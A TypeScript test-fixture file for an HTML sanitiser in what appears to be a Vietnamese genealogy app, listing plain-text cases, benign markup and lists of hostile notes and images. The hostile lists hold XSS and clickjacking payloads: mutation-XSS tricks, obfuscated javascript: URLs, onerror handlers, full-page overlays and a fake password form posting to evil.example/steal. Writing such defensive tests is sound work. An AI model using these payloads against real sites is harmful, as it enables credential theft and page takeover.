/** Input and plain text, shared by the node and the browser tests of the HTML reader. */
export const HTML_TEXT_CASES: [string, string][] = [
  ["<p>Xin <b>chào</b></p>", "Xin chào"],
  ["<div><p>Dòng một</p><p>Dòng hai</p></div>", "Dòng mộtDòng hai"],
  ["Ph&#7903; b&ograve; &#x1EA1;", "Phở bò ạ"],
  // References are decoded twice: an escaped escape ends as the bare sign...
  ["1 &amp;lt; 2", "1 < 2"],
  // ...and escaped markup is read as markup on the second pass.
  ["&lt;i&gt;nghiêng&lt;/i&gt; thường", "nghiêng thường"],
  ["a<!-- ghi chú -->b", "ab"],
  ["3 < 4 &amp; 5 > 4", "3 < 4 & 5 > 4"],
  ["&unknown; &nbsp;x", "&unknown; \u00a0x"],
  ["", ""],
];

/**
 * Notes written to take over the page they are shown on: overlays, fake sign-in forms, frames,
 * scripts by the usual and the less usual roads (mutation through foreign content, entities in
 * schemes, the top layer).
 */
export const HOSTILE_NOTES: string[] = [
  `<a href="https://evil.example/" style="position:fixed;inset:0;z-index:99999;display:block;background:#fff">Phiên đăng nhập đã hết hạn</a>`,
  `<form action="https://evil.example/steal" method="post"><p>Nhập lại mật khẩu</p><input type="password" name="p"><input type="submit" value="Đăng nhập"></form>`,
  `<button formaction="https://evil.example/" style="width:100vw;height:100vh">Lưu</button><select><option>Nam</option></select><textarea>x</textarea>`,
  `<div class="ion-page mm-form tb-node" id="root">lớp của ứng dụng</div>`,
  `<style>body{display:none}*{visibility:hidden}</style>Xin chào`,
  `<svg style="position:fixed;top:0;left:0;width:100vw;height:100vh"><a href="https://evil.example/"><rect width="100%" height="100%"/></a></svg>`,
  `<iframe src="https://evil.example/" style="position:fixed;inset:0;width:100%;height:100%"></iframe><object data="https://evil.example/"></object><embed src="https://evil.example/">`,
  `<a href="javascript:window.__xss=1">bấm</a><a href=" jav&#x09;ascript:window.__xss=1">bấm</a><a href="data:text/html,<script>1</script>">bấm</a><a href="/gia-pha/x" target="_top">bấm</a>`,
  `<img src="x" onerror="window.__xss=1"><video poster="x" onerror="window.__xss=1"></video>`,
  `<dialog open style="position:fixed;inset:0">Mật khẩu <input autofocus onfocus="window.__xss=1"></dialog>`,
  `<div popover="manual" id="p">Mật khẩu</div><span popovertarget="p">mở</span><marquee>chạy</marquee><details open><summary>x</summary>y</details>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=1">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror="window.__xss=1">`,
  `<noscript><p title="</noscript><img src=x onerror='window.__xss=1'>"></noscript>`,
  `<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css">`,
  `<table style="position:absolute;top:0;left:0;width:100vw;height:100vh" background="https://evil.example/x.png"><tr><td>ô</td></tr></table>`,
  `<p data-x="1" aria-hidden="true" onclick="window.__xss=1" hidden dir="rtl" lang="vi">ẩn</p><span contenteditable tabindex="1">sửa</span>`,
  `<p><font size="7" color="red" style="font-size:9999px">to</font></p><h1 style="position:sticky;top:0">dính</h1>`,
];

/**
 * Pictures written to take over the page or run something: placed over it, sized past it, made
 * into image maps, or with addresses that leave the site or are scripts. Each may survive only as
 * a plain picture with a checked address.
 */
export const HOSTILE_IMAGES: string[] = [
  `<img src="https://evil.example/x.png" style="position:fixed;inset:0;width:100vw;height:100vh;z-index:99999" onload="window.__xss=1" onerror="window.__xss=1">`,
  `<img src="/img/x.png" usemap="#m" ismap><map name="m"><area shape="rect" coords="0,0,9999,9999" href="javascript:window.__xss=1"></map>`,
  `<a href="https://evil.example/"><img src="https://evil.example/full.png" width="9999" height="9999" class="ion-page" id="root"></a>`,
  `<img src="javascript:window.__xss=1"><img src=" jav&#x09;ascript:window.__xss=1"><img src="data:image/svg+xml,<svg onload='window.__xss=1'/>">`,
  `<img src="//evil.example/x.png"><img src="/\\evil.example/x.png"><img src="/&#9;/evil.example/x.png"><img src="x.png" alt="tương đối">`,
  `<img srcset="https://evil.example/a.png 1x" sizes="100vw" src="https://user:pw@evil.example/x.png" crossorigin="use-credentials" decoding="sync" fetchpriority="high">`,
  `<picture><source srcset="https://evil.example/a.png"><img src="https://evil.example/b.png" loading="eager" referrerpolicy="unsafe-url" alt="ảnh"></picture>`,
  `<svg><image href="https://evil.example/x.png" onload="window.__xss=1"/></svg><img src="http://127.0.0.1:1/none.png" onerror="window.__xss=1">`,
];

/**
 * Notes of ordinary markup, shown exactly as written: links with the new tab the sanitiser gives
 * them, pictures with their lazy loading.
 */
export const PLAIN_NOTES: string[] = [
  `<p>Ông <b>Nguyễn Văn An</b>, <i>sinh năm</i> 1920.</p><ul><li>Con trưởng</li><li>Con thứ</li></ul>`,
  `<h2>Tiểu sử</h2><blockquote>Uống nước nhớ nguồn</blockquote><p><a href="https://vi.wikipedia.org/wiki/Gia_ph%E1%BA%A3" target="_blank" rel="noopener noreferrer">Gia phả</a> · <a href="tel:+84901234567" target="_blank" rel="noopener noreferrer">gọi</a></p>`,
  `<table><tbody><tr><th>Năm</th><td colspan="2">1945</td></tr></tbody></table>`,
  `<p><img src="/assets/community/articles/ngay_gio.jpg" alt="Mâm cỗ ngày giỗ" loading="lazy" referrerpolicy="no-referrer"></p><p><img src="https://example.com/anh.png" alt="" loading="lazy" referrerpolicy="no-referrer"></p>`,
];
